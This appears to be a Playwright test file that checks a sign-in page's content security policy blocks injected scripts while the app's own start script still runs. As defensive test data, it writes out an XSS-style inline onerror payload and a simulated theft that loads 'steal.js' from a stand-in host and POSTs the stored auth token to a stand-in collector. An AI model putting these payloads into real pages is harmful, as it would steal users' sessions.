/*
 * Plays the part of hostile code in the open sign-in page and checks that the browser's content
 * security policy stops it, while the app's own start script still runs. The policyViolations
 * fixture collects the browser's reports. Tests that provoke some compare them and then empty the
 * array, so that what remains at the end is unexpected.
 */
import { expect, type Page } from '@playwright/test';
import { storeDemoToken, test } from './helpers';

// What a script that got into the page could try, and the page's security policy refuses.

interface InjectedWindow {
  injected?: string;
}

const injected = (page: Page) => page.evaluate(() => (window as InjectedWindow).injected);

async function openSignIn(page: Page): Promise<void> {
  await page.goto('/');
  await expect(page.getByRole('button', { name: '登录', exact: true })).toBeVisible();
}

test.describe('the page’s security policy', () => {
  test('runs no inline script put into the page, nor an inline event handler', async ({
    page,
    policyViolations,
  }) => {
    await openSignIn(page);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = "script"';
      document.body.append(script);
      // As server HTML that slipped past sanitising would carry it.
      document.body.insertAdjacentHTML(
        'beforeend',
        '<img alt="" src="/no-such-picture.png" onerror="window.injected = \'handler\'">',
      );
    });
    // Reports arrive asynchronously and in no fixed order, so a sorted copy is polled; "attr"
    // sorts before "elem".
    await expect
      .poll(() => [...policyViolations].sort())
      .toEqual([
        expect.stringMatching(/^script-src-attr blocked inline/),
        expect.stringMatching(/^script-src-elem blocked inline/),
      ]);
    // Read after both reports are in, when each attempt has been decided.
    expect(await injected(page)).toBeUndefined();
    policyViolations.length = 0;
  });

  test('loads no script from another host and sends nothing to one', async ({
    page,
    policyViolations,
  }) => {
    await openSignIn(page);
    const sent = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.src = 'https://scripts.example.invalid/steal.js';
      document.head.append(script);
      try {
        await fetch('https://collector.example.invalid/', {
          method: 'POST',
          body: localStorage.getItem('CapacitorStorage.token') ?? '',
        });
        return true;
      } catch {
        // A refused fetch rejects. Names under .invalid do not resolve either, so false alone
        // would not tell who stopped it; the reports below do.
        return false;
      }
    });
    expect(sent).toBe(false);
    await expect
      .poll(() => [...policyViolations].sort())
      .toEqual([
        expect.stringMatching(/^connect-src blocked https:\/\/collector\.example\.invalid/),
        expect.stringMatching(/^script-src-elem blocked https:\/\/scripts\.example\.invalid/),
      ]);
    policyViolations.length = 0;
  });

  test('still runs the build’s own start script: a stored session names the signed-in wave', async ({
    page,
  }) => {
    await openSignIn(page);
    await storeDemoToken(page);
    // The HTML as served, before any script has touched it, gives the number of preload links to
    // beat.
    const served = await (await page.request.get('/')).text();
    // match returns null when nothing is found, which counts as 0.
    const inPage = served.match(/rel="modulepreload"/g)?.length ?? 0;
    // The script runs while the page is parsed, whatever the server then says of the session.
    await page.reload();
    const preloads = await page.locator('link[rel="modulepreload"]').count();
    expect(preloads).toBeGreaterThan(inPage);
    // The fixture then finds no violation.
  });
});
